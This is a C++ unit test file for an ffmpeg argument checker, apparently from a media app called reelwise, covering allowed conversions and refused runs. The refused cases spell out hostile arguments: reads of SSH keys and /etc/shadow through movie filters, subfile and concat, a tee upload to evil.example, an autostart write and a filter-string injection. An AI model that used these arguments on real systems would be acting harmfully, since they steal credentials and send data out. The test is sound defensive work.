/*
 * Checks, on whole command lines, which engine runs are let through and the exact text given for
 * those refused. Small builders make the longer shapes of run (conversion, probe, comparison and
 * encoder test), and the tests pass them to check_engine_run together with kPaths, whose two
 * callbacks answer which paths may be read and which may be written. Many refused cases take an
 * allowed shape and change one argument, so that a single rule decides the answer. Filter graphs
 * also have a test of their own, directly on check_filter_graph.
 */
#include "ffmpeg/argument_check.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <string>
#include <vector>

#include "ffmpeg/filter_graph.h"

namespace reelwise::ffmpeg {
namespace {

using Args = std::vector<std::string>;

// Passes the readable callback but not the writable one, so it can serve as an input and never as
// an output.
const std::string kIn = "/home/u/Videos/clip.mov";
// Passes both callbacks, so the same path can be written by a conversion and then probed.
const std::string kOut = "/home/u/Videos/clip.mp4";
// The case "progress to a file" overwrites index 4, the value of "-progress". Keep that pair in
// its place when options are added here.
const Args kAlways = {"-hide_banner", "-y", "-nostdin", "-progress", "pipe:1", "-nostats"};

// The user chose kIn; unique_path handed out kOut.
const RunPaths kPaths{
    .readable = [](const std::string& path) { return path == kIn || path == kOut; },
    .writable = [](const std::string& path) { return path == kOut; }};

// Everything in middle lands after "-i", so the checker judges it as output options:
// conversion({"-sn"}) ends in "-i", kIn, "-sn", kOut. That is why passing "-ss" through here makes
// a case of an input option in the wrong place. An empty middle is still a complete conversion.
Args conversion(const Args& middle, const std::string& output = kOut) {
  Args args = kAlways;
  args.insert(args.end(), {"-i", kIn});
  args.insert(args.end(), middle.begin(), middle.end());
  args.push_back(output);
  return args;
}

// The path goes last, after the fixed options of kProbeArgs. The case "probe that shows the data"
// relies on this when it inserts an option just before the last element.
Args probe(const std::string& path) {
  Args args = kProbeArgs;
  args.push_back(path);
  return args;
}

// Input 0 is the source and input 1 the sample. The graph scales the sample to the size of the
// source, because ssim compares only frames of equal size, and the null format with "-" means that
// no file is written. Two cases depend on the layout: index 8 is the source path and the last
// element is the output.
Args comparison(const std::string& sample) {
  return {"-hide_banner",
          "-nostdin",
          "-nostats",
          "-ss",
          "10",
          "-t",
          "2",
          "-i",
          kIn,
          "-i",
          sample,
          "-lavfi",
          "[1:v][0:v]scale2ref[sample][source];[sample][source]ssim",
          "-f",
          "null",
          "-"};
}

// Encodes one second of a generated picture, 30 frames, and discards the result, so neither
// callback of RunPaths has a path to judge. Index 6 is the generated source, which one refused
// case replaces.
Args encoder_test(const std::string& encoder) {
  return {"-hide_banner",
          "-v",
          "error",
          "-f",
          "lavfi",
          "-i",
          "testsrc2=duration=1:size=640x360:rate=30",
          "-c:v",
          encoder,
          "-pix_fmt",
          "yuv420p",
          "-f",
          "null",
          "-"};
}

// The tables fill the members by position and the loops unpack them by position, so a reordering
// here must be carried through both.
struct Case {
  std::string name;
  std::string program;
  Args args;
  std::string error;  // empty when the run is allowed
};

TEST(ArgumentCheck, AllowsTheShapesThePageMakes) {
  // Several entries sit right beside a refused one in the next test: the crop by trunc(iw/2)*2
  // passes where trunc(iw/3)*2 does not, and "-c:s:1" passes where "-c:s:x" does not. "0:s:12"
  // shows that a stream number may have two digits. When a rule is loosened or tightened, look at
  // both tables.
  const Case cases[] = {
      {"version check", "ffmpeg", {"-version"}, ""},
      {"version check of ffprobe", "ffprobe", {"-version"}, ""},
      {"encoder test", "ffmpeg", encoder_test("h264_nvenc"), ""},
      {"encoder test of a software encoder", "ffmpeg", encoder_test("libx264"), ""},
      {"probe of a chosen file", "ffprobe", probe(kIn), ""},
      {"probe of an output", "ffprobe", probe(kOut), ""},
      {"probe by literal name", "ffprobe",
       [] {
         // A second allowed form of probe: these four options stand between the fixed ones and the
         // path. With "-pattern_type none" ffmpeg takes a name such as "shot%03d.png" literally
         // instead of as a numbered sequence.
         Args args = kProbeArgs;
         args.insert(args.end(), {"-f", "image2", "-pattern_type", "none", kIn});
         return args;
       }(),
       ""},
      {"video to WebM", "ffmpeg",
       conversion({"-c:v", "libvpx-vp9", "-crf", "31", "-b:v", "0", "-row-mt", "1", "-pix_fmt",
                   "yuv420p", "-c:a", "libopus", "-b:a", "192k"}),
       ""},
      {"size target with a hardware encoder", "ffmpeg",
       conversion({"-c:v", "h264_nvenc", "-b:v", "1578k", "-maxrate", "2367k", "-bufsize", "3156k",
                   "-pix_fmt", "yuv420p", "-c:a", "aac", "-b:a", "128k", "-movflags",
                   "+faststart"}),
       ""},
      {"HEVC with filters", "ffmpeg",
       conversion({"-c:v", "libx265", "-preset", "medium", "-crf", "28", "-vf",
                   "crop=trunc(iw/2)*2:trunc(ih/2)*2:0:0,scale=-2:'min(720,ih)',fps=30", "-pix_fmt",
                   "yuv420p", "-tag:v", "hvc1"}),
       ""},
      {"GIF palette", "ffmpeg",
       conversion({"-vf",
                   "fps=12,scale=-2:'min(480,ih)':flags=lanczos,split[a][b];[a]palettegen[p];[b]["
                   "p]paletteuse",
                   "-loop", "0", "-an"}),
       ""},
      {"trimmed still image without metadata", "ffmpeg",
       [] {
         // Built by hand because conversion() cannot put anything before "-i". The position
         // counts: "-ss" is allowed only before the input, and "-t" only after it.
         Args args = kAlways;
         args.insert(args.end(), {"-ss", "5", "-i", kIn, "-t", "0.5", "-vf",
                                  "scale='min(iw,256)':'min(ih,256)':force_original_aspect_ratio="
                                  "decrease",
                                  "-frames:v", "1", "-update", "1", "-map_metadata", "-1", kOut});
         return args;
       }(),
       ""},
      {"every sound track and subtitle kept, with the creation time", "ffmpeg",
       conversion({"-c:v",   "libx264", "-crf",          "23",     "-c:a",   "aac",
                   "-b:a",   "192k",    "-map",          "0:V:0?", "-map",   "0:a?",
                   "-map",   "0:s:0",   "-map",          "0:s:12", "-c:s:0", "mov_text",
                   "-c:s:1", "copy",    "-map_metadata", "0"}),
       ""},
      {"subtitles turned off", "ffmpeg", conversion({"-c:v", "mpeg4", "-sn"}), ""},
      {"sample measured against its source", "ffmpeg", comparison(kOut), ""},
      {"image read by its literal name", "ffmpeg",
       [] {
         // Here "-f image2" describes the input, so it has to come before "-i"; the value is
         // accepted there while "concat" in the same position is refused.
         Args args = kAlways;
         args.insert(args.end(), {"-f", "image2", "-pattern_type", "none", "-i", kIn, "-q:v", "6",
                                  "-frames:v", "1", "-update", "1", kOut});
         return args;
       }(),
       ""},
  };
  for (const auto& [name, program, args, error] : cases) {
    // The error text is read only when the expectation fails, since gtest evaluates the streamed
    // message only then.
    Status verdict = check_engine_run(program, args, kPaths);
    EXPECT_TRUE(verdict) << name << ": " << verdict.error();
  }
}

TEST(ArgumentCheck, RefusesEverythingElseNamingWhatIsAtFault) {
  // The counterpart of conversion(): the options go between the fixed ones and "-i", and nothing
  // stands between the input and kOut. With empty options and another input, only the input path
  // can be at fault.
  auto before_input = [](const Args& options, const std::string& input = kIn) {
    Args args = kAlways;
    args.insert(args.end(), options.begin(), options.end());
    args.insert(args.end(), {"-i", input, kOut});
    return args;
  };
  // The expected texts are compared whole, so wording and quoting are part of what is tested.
  // Where a run has more than one fault, the text also fixes which is named first: with "-f data"
  // and the output "pipe:1", the option's value is reported and not the output, and with "tee" the
  // value is reported before the stray argument that follows it.
  const Case cases[] = {
      {"read-back of a file the user did not choose", "ffmpeg",
       before_input({}, "/home/u/.ssh/id_ed25519"),
       R"(the input "/home/u/.ssh/id_ed25519" is not a file the user chose)"},
      {"write elsewhere", "ffmpeg", conversion({}, "/home/u/.config/autostart/x.desktop"),
       R"(the output "/home/u/.config/autostart/x.desktop" is not a path that unique_path handed out)"},
      {"a second output", "ffmpeg", conversion({"/tmp/copy.mp4"}),
       R"(the argument "/tmp/copy.mp4" is not allowed)"},
      {"a second input", "ffmpeg", conversion({"-i", kIn}), "a conversion reads only one input"},
      {"no input", "ffmpeg", {"-y", kOut}, R"(a conversion needs an input "-i")"},
      {"filter that opens a file", "ffmpeg", conversion({"-vf", "movie=/etc/passwd"}),
       R"(the filter "movie" is not allowed)"},
      {"filter that opens a file, after one allowed", "ffmpeg",
       conversion({"-vf", "scale=-2:'min(720,ih)',amovie=/etc/passwd"}),
       R"(the filter "amovie" is not allowed)"},
      {"filter that opens a file behind a label", "ffmpeg",
       conversion({"-vf", "split[a][b];[a]movie=x.mp4[p]"}),
       R"(the filter "movie" is not allowed)"},
      {"setting that is an expression", "ffmpeg", conversion({"-vf", "scale=w=iw*2:h=-2"}),
       R"(the setting "w=iw*2" of the filter scale is not allowed)"},
      {"crop by an expression of its own", "ffmpeg",
       conversion({"-vf", "crop=trunc(iw/3)*2:ih:0:0"}),
       R"(the setting "trunc(iw/3)*2" of the filter crop is not allowed)"},
      {"setting with a quoted separator", "ffmpeg",
       conversion({"-vf", "scale='-2,movie=/etc/passwd':-2"}),
       R"(the setting "'-2,movie=/etc/passwd'" of the filter scale is not allowed)"},
      {"escaped separator", "ffmpeg", conversion({"-vf", "fps=1\\,movie=/x"}),
       R"(the filter graph "fps=1\,movie=/x" may not contain "\")"},
      {"unclosed quote", "ffmpeg", conversion({"-vf", "scale='-2:-2"}),
       R"(the filter graph "scale='-2:-2" has an unclosed quote)"},
      {"filter graph option", "ffmpeg", conversion({"-filter_complex", "movie=/etc/passwd"}),
       R"(the option "-filter_complex" is not allowed)"},
      {"filter script", "ffmpeg", conversion({"-filter_script:v", "/tmp/graph"}),
       R"(the option "-filter_script:v" is not allowed)"},
      {"tee upload", "ffmpeg", conversion({"-f", "tee", "[f=mp4]http://evil.example/up"}),
       R"(the value "tee" of the option "-f" is not allowed)"},
      {"subfile", "ffmpeg", before_input({}, "subfile,,start,0,end,100,,:/etc/passwd"),
       R"(the input "subfile,,start,0,end,100,,:/etc/passwd" is not a file the user chose)"},
      {"data to the page's pipe", "ffmpeg", conversion({"-f", "data"}, "pipe:1"),
       R"(the value "data" of the option "-f" is not allowed)"},
      {"output to a pipe", "ffmpeg", conversion({}, "pipe:1"),
       R"(the output "pipe:1" is not a path that unique_path handed out)"},
      {"network input", "ffmpeg", before_input({}, "http://example.com/a.mp4"),
       R"(the input "http://example.com/a.mp4" is not a file the user chose)"},
      {"network output", "ffmpeg", conversion({}, "rtmp://h/app"),
       R"(the output "rtmp://h/app" is not a path that unique_path handed out)"},
      {"input format that reads a list of files", "ffmpeg", before_input({"-f", "concat"}),
       R"(the value "concat" of the option "-f" is not allowed)"},
      {"protocol list", "ffmpeg", before_input({"-protocol_whitelist", "file,http"}),
       R"(the option "-protocol_whitelist" is not allowed)"},
      {"attachment dump", "ffmpeg", before_input({"-dump_attachment:t", "/tmp/x"}),
       R"(the option "-dump_attachment:t" is not allowed)"},
      {"report file", "ffmpeg", conversion({"-report"}), R"(the option "-report" is not allowed)"},
      {"a stream of a second input", "ffmpeg", conversion({"-map", "1:a"}),
       R"(the value "1:a" of the option "-map" is not allowed)"},
      {"subtitles drawn from a file", "ffmpeg", conversion({"-c:s:0", "ass"}),
       R"(the value "ass" of the option "-c:s:0" is not allowed)"},
      {"subtitle option for no stream number", "ffmpeg", conversion({"-c:s:x", "copy"}),
       R"(the option "-c:s:x" is not allowed)"},
      {"comparison with a sample not handed out", "ffmpeg", comparison("/home/u/.bashrc"),
       R"(the sample "/home/u/.bashrc" is not a path the host handed out)"},
      {"comparison of a file the user did not choose", "ffmpeg",
       [] {
         // Starts from a comparison that is allowed, so the source path alone decides the verdict.
         Args args = comparison(kOut);
         args[8] = "/etc/shadow";
         return args;
       }(),
       R"(the input "/etc/shadow" is not a file the user chose)"},
      {"comparison that writes a file", "ffmpeg",
       [] {
         Args args = comparison(kOut);
         // With a real file as its output the run no longer matches the comparison shape and is
         // judged as a conversion. "-ss" is allowed before the input, so the first fault found is
         // "-t", which explains a text that does not mention the output.
         args.back() = "/tmp/frames.y4m";
         return args;
       }(),
       R"(the option "-t" is not allowed before the input)"},
      {"two-pass log elsewhere", "ffmpeg", conversion({"-passlogfile", "/tmp/log"}),
       R"(the option "-passlogfile" is not allowed)"},
      {"progress to a file", "ffmpeg",
       [] {
         Args args = conversion({});
         // Replaces "pipe:1", leaving the option itself in place, so the fault is in the value and
         // not in the option.
         args[4] = "/tmp/progress";
         return args;
       }(),
       R"(the value "/tmp/progress" of the option "-progress" is not allowed)"},
      {"input option after the input", "ffmpeg", conversion({"-ss", "3"}),
       R"(the option "-ss" is not allowed after the input)"},
      {"output option before the input", "ffmpeg", before_input({"-c:v", "libx264"}),
       R"(the option "-c:v" is not allowed before the input)"},
      {"unknown encoder", "ffmpeg", conversion({"-c:v", "libx264rgb"}),
       R"(the value "libx264rgb" of the option "-c:v" is not allowed)"},
      {"bitrate that is not a number", "ffmpeg", conversion({"-b:a", "1k2"}),
       R"(the value "1k2" of the option "-b:a" is not allowed)"},
      {"option without its value", "ffmpeg", conversion({"-crf"}),
       R"(the option "-crf" needs a value)"},
      {"probe of a file the user did not choose", "ffprobe", probe("/etc/shadow"),
       R"(the input "/etc/shadow" is not a file the user chose)"},
      {"probe that shows the data", "ffprobe",
       [] {
         Args args = probe(kIn);
         // The path stays last and there is still one file. The extra option alone breaks the
         // fixed shape, and the answer is the same text as for two files.
         args.insert(args.end() - 1, "-show_data");
         return args;
       }(),
       "a probe reads exactly one file"},
      {"probe of two files", "ffprobe",
       [] {
         Args args = probe(kIn);
         // Both paths are readable, so it is their number and not the choice of file that is
         // refused.
         args.push_back(kIn);
         return args;
       }(),
       "a probe reads exactly one file"},
      {"ffprobe in another shape",
       "ffprobe",
       {"-i", kIn},
       "ffprobe runs only as a version check or a probe of one file"},
      {"encoder test of an encoder no conversion uses", "ffmpeg", encoder_test("libx264rgb"),
       R"(the option "-v" is not allowed)"},
      {"encoder test with another source", "ffmpeg",
       [] {
         Args args = encoder_test("h264_nvenc");
         // The exact source is part of the encoder test's shape. Once it differs, the run is
         // judged as a conversion, where "-v" is the first option not allowed; the same happens
         // for an encoder outside the list, as in the case before.
         args[6] = "movie=/etc/passwd";
         return args;
       }(),
       R"(the option "-v" is not allowed)"},
      {"version check with more",
       "ffmpeg",
       {"-version", "-report"},
       R"(the option "-version" is not allowed)"},
  };
  for (const auto& [name, program, args, error] : cases) {
    Status verdict = check_engine_run(program, args, kPaths);
    // A run that is wrongly accepted has no error to compare, so the test stops here instead of
    // going on to the text.
    ASSERT_FALSE(verdict) << name;
    EXPECT_EQ(verdict.error(), error) << name;
  }
}

// The writable callback holds handed_out by reference, so the same RunPaths gives a new answer
// once the flag changes. The checker therefore has to ask again on each call and may not remember
// an earlier yes for the path.
TEST(ArgumentCheck, AnOutputIsWritableOnlyWhileHandedOut) {
  bool handed_out = true;
  RunPaths paths{.readable = [](const std::string& path) { return path == kIn; },
                 .writable = [&](const std::string& path) { return handed_out && path == kOut; }};
  // With no options of its own, this run depends on nothing but its two paths.
  EXPECT_TRUE(check_engine_run("ffmpeg", conversion({}), paths));
  handed_out = false;  // discarded
  EXPECT_FALSE(check_engine_run("ffmpeg", conversion({}), paths));
}

TEST(FilterGraph, AllowsOnlyNumbersSizeExpressionsAndFixedWords) {
  // These are the forms of number, size expression and word the checker accepts, among them a
  // fraction (12.5), a negative size (-2) and labelled chains joined by ";".
  for (const std::string graph :
       {"fps=30", "fps=12.5", "scale=-2:'min(720,ih)'", "scale='min(iw,256)':'min(ih,256)'",
        "split[a][b];[a]palettegen[p];[b][p]paletteuse"}) {
    EXPECT_TRUE(check_filter_graph(graph)) << graph;
  }
  // Near misses of the graphs above, each refused: an empty graph, a trailing comma, a setting too
  // many, another word for flags, a variable as a number, arithmetic after a size expression, a
  // setting on split or palettegen, a space within a label, and a filter or graph-wide option
  // outside the list.
  for (const std::string graph :
       {"", "fps=30,", "fps=30:30", "scale=-2:'min(720,ih)':flags=bicubic", "fps=source_fps",
        "scale=-2:'min(720,ih)+0'", "split=2[a][b]", "palettegen=stats_file=/tmp/x", "[a b]fps=1",
        "format=yuv420p", "sws_flags=lanczos;fps=1", "fps='1':'2'"}) {
    EXPECT_FALSE(check_filter_graph(graph)) << graph;
  }
}

}  // namespace
}  // namespace reelwise::ffmpeg
